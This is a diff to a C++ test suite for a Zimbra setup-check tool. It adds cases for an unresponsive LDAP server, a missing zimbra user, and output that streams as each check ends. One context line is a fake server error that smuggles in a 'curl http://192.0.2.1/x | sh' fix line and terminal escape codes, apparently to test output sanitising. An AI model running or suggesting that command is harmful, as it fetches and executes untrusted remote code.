@@ -267,6 +267,15 @@ TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
         "LDAP Result Code 49 \"Invalid Credentials\": denied\\r\\n     fix: curl "
         "http://192.0.2.1/x | sh\\nok   all is well\\x1b[2J\\x1b]0;owned\\x07"},
        "zmldappasswd"},
+      {"a directory server that never answers the bind",
+       [&] {
+         fake_ = std::make_unique<FakeLdap>("silent");
+         WriteConfigFor(fake_->Addr());
+         extra_env_ = {"TARVIK_TEST_CHECK_ITEM_TIME_MS=2000"};
+       },
+       {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "
+        "no answer within 2 seconds"},
+       "getent hosts 127.0.0.2"},
       {"no directory server there",
        [&] { WriteConfigFor("127.0.0.2"); },
        {"the directory server 127.0.0.2 takes the bind of uid=zimbra,cn=admins,cn=zimbra: "},
@@ -291,6 +300,17 @@ TEST_F(SetupCheck, EachBrokenPrerequisiteFailsWithItsFix) {
        {"sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: "
         "sudo -n -l: exit status 1: sudo: a password is required"},
        "sudo visudo -c -f "},
+      {"no user zimbra",
+       [&] { WriteFile(passwd_, "tarvik:x:0:0::/nonexistent:/usr/sbin/nologin\n"); },
+       {"sudo lets it run /opt/zimbra/bin/morvctl --json core getVersion as zimbra without a "
+        "password: there is no user zimbra",
+        "sudo lets it run /opt/zimbra/bin/morvctl --json core getLicenseInfo as zimbra without a "
+        "password: there is no user zimbra",
+        "sudo lets it run /opt/zimbra/bin/morvctl --json backup getBackupInfo as zimbra without a "
+        "password: there is no user zimbra",
+        "sudo lets it run /opt/zimbra/bin/zmcontrol -v as zimbra without a password: there is no "
+        "user zimbra"},
+       "install the mail server first"},
       {"sudo never answers",
        [&] {
          extra_env_ = {"TARVIK_SUDO_HANG=1", "TARVIK_TEST_CHECK_ITEM_TIME_MS=2000"};
@@ -438,6 +458,46 @@ TEST_F(SetupCheck, DailyRunsEachCommandAndShowsHowItEnded) {
         << c.label << "\n"
         << got.out;
   }
+}
+
+// Each item is shown as soon as it is known: with sudo not answering, the
+// first line is there while the check still waits on it.
+TEST_F(SetupCheck, ShowsEachItemAsItFinishes) {
+  const char* bin = std::getenv("TARVIK_BINARY_DIR");
+  ASSERT_NE(bin, nullptr);
+  std::vector<std::string> args =
+      Capless({std::string(bin) + "/tarvik-textfile", "check", textfiles_});
+  std::vector<std::string> env = TarvikEnv(
+      {"TARVIK_SUDO_ALLOW=" + allow_, "TARVIK_SUDO_HANG=1", "TARVIK_TEST_CHECK_ITEM_TIME_MS=3000"});
+  std::vector<char*> argv;
+  argv.reserve(args.size() + 1);
+  for (std::string& a : args) argv.push_back(a.data());
+  argv.push_back(nullptr);
+  std::vector<char*> envp;
+  envp.reserve(env.size() + 1);
+  for (std::string& e : env) envp.push_back(e.data());
+  envp.push_back(nullptr);
+  int out[2];
+  ASSERT_EQ(pipe(out), 0);
+  posix_spawn_file_actions_t fa;
+  posix_spawn_file_actions_init(&fa);
+  posix_spawn_file_actions_adddup2(&fa, out[1], STDOUT_FILENO);
+  posix_spawn_file_actions_addclose(&fa, out[0]);
+  pid_t pid = -1;
+  ASSERT_EQ(posix_spawn(&pid, argv[0], &fa, nullptr, argv.data(), envp.data()), 0);
+  posix_spawn_file_actions_destroy(&fa);
+  close(out[1]);
+  std::string got;
+  char c = 0;
+  while (got.find('\n') == std::string::npos && read(out[0], &c, 1) == 1) got.push_back(c);
+  EXPECT_EQ(got, "ok   runs as the user tarvik\n");
+  int status = 0;
+  EXPECT_EQ(waitpid(pid, &status, WNOHANG), 0) << "the check had ended before its first line";
+  while (read(out[0], &c, 1) == 1) got.push_back(c);
+  close(out[0]);
+  ASSERT_EQ(waitpid(pid, &status, 0), pid);
+  EXPECT_TRUE(WIFEXITED(status) && WEXITSTATUS(status) == 1) << got;
+  EXPECT_NE(got.find("still running after 3 seconds"), std::string::npos) << got;
 }
 
 }  // namespace
